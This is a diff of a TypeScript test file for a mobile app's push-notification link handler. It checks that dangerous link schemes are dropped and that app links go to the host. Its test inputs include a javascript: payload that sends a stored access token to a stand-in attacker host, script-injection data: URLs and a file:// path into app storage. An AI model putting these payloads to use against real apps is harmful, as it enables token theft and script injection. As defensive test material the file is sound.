@@ -17,9 +17,12 @@ function fixture(options: { webLink?: string; marker?: boolean } = {}) {
     await settle();
     return text;
   };
+  const host = f.platform.methodChannels
+    .channel('com.fernlake/channel')
+    .answer('getAppUrl', () => 'launched://app');
   const statusCalls = () =>
     f.push.calls.map((c) => c.method).filter((m) => m === 'checkPush' || m === 'getPushContent');
-  return { ...f, notify, statusCalls };
+  return { ...f, notify, statusCalls, host };
 }
 
 describe('initFingerPush', () => {
@@ -110,15 +113,71 @@ describe('an opened notification', () => {
     expect(f.statusCalls()).toEqual([]);
   });
 
-  it('keeps a link the web view refuses, and reports nothing', async () => {
+  it('keeps a web link the web view refuses, and reports nothing', async () => {
     const f = fixture();
     await f.created();
-    await f.notify({ 'data.src': 'fp', weblink: 'camp/7' });
-    expect(f.state.webLink).toBe('camp/7');
+    f.controller.loadUrl.failOnceWith(new Error('The web view is gone'));
+    await f.notify({ 'data.src': 'fp', weblink: LINK });
+    expect(f.state.webLink).toBe(LINK);
     expect(f.statusCalls()).toEqual([]);
-    expect(f.platform.console.lines.at(-1)).toBe(
-      '# unhandled error: Error: Missing scheme: camp/7',
-    );
+    expect(f.platform.console.lines.at(-1)).toBe('# unhandled error: Error: The web view is gone');
+  });
+
+  it.each([
+    [
+      'a javascript: link',
+      'javascript:fetch("//evil.example/?"+localStorage._tns_access_token)',
+      'webLink javascript: dropped',
+    ],
+    ['a JavaScript: link in mixed case', 'JavaScript:alert(1)', 'webLink javascript: dropped'],
+    ['a data: link', 'data:text/html,<script>alert(1)</script>', 'webLink data: dropped'],
+    [
+      'a file: link',
+      'file:///data/user/0/kr.trailnest.app/files/showTermPopup.txt',
+      'webLink file: dropped',
+    ],
+    ['a link without a scheme', 'camp/7', 'webLink without a scheme dropped'],
+    ['a link with a leading blank', ' javascript:alert(1)', 'webLink without a scheme dropped'],
+  ])(
+    'drops %s with one line, reports the notification and never retries it',
+    async (_case, link, line) => {
+      const f = fixture();
+      await f.created();
+      await f.notify({ 'data.src': 'fp', weblink: link });
+      expect(f.platform.console.lines).toContain(`# finger push(m) - ${line} = ${link}`);
+      expect(f.state.webLink).toBe('');
+      expect(f.statusCalls()).toEqual(['checkPush', 'getPushContent']);
+      await f.state.onPageStarted(MAIN_URL);
+      await settle();
+      expect(f.controller.loadUrl.calls).toEqual([]);
+      expect(f.host.calls).toEqual([]);
+    },
+  );
+
+  it.each([
+    ['an intent: link', 'intent://camp/7#Intent;scheme=trailnest;package=kr.trailnest.app;end'],
+    ['a market: link', 'market://details?id=kr.trailnest.app'],
+    ['a tel: link', 'tel:0212345678'],
+  ])('hands %s to the host as a navigation would, and reports it', async (_case, link) => {
+    const f = fixture();
+    await f.created();
+    await f.notify({ 'data.src': 'fp', weblink: link });
+    expect(f.host.calls).toEqual([{ method: 'getAppUrl', args: { url: link } }]);
+    expect(f.platform.urlLauncher.launch.calls).toEqual([['launched://app', 'platformDefault']]);
+    expect(f.controller.loadUrl.calls).toEqual([]);
+    expect(f.state.webLink).toBe('');
+    expect(f.statusCalls()).toEqual(['checkPush', 'getPushContent']);
+  });
+
+  it('opens a pending app link at the page start through the host as well', async () => {
+    const f = fixture({ webLink: 'tel:0212345678' });
+    f.state.initState();
+    await f.created();
+    await f.state.onPageStarted(MAIN_URL);
+    await settle();
+    expect(f.host.calls.map((c) => c.args)).toEqual([{ url: 'tel:0212345678' }]);
+    expect(f.controller.loadUrl.calls).toEqual([]);
+    expect(f.state.webLink).toBe('');
   });
 
   it('writes the error line when getPushContent fails', async () => {
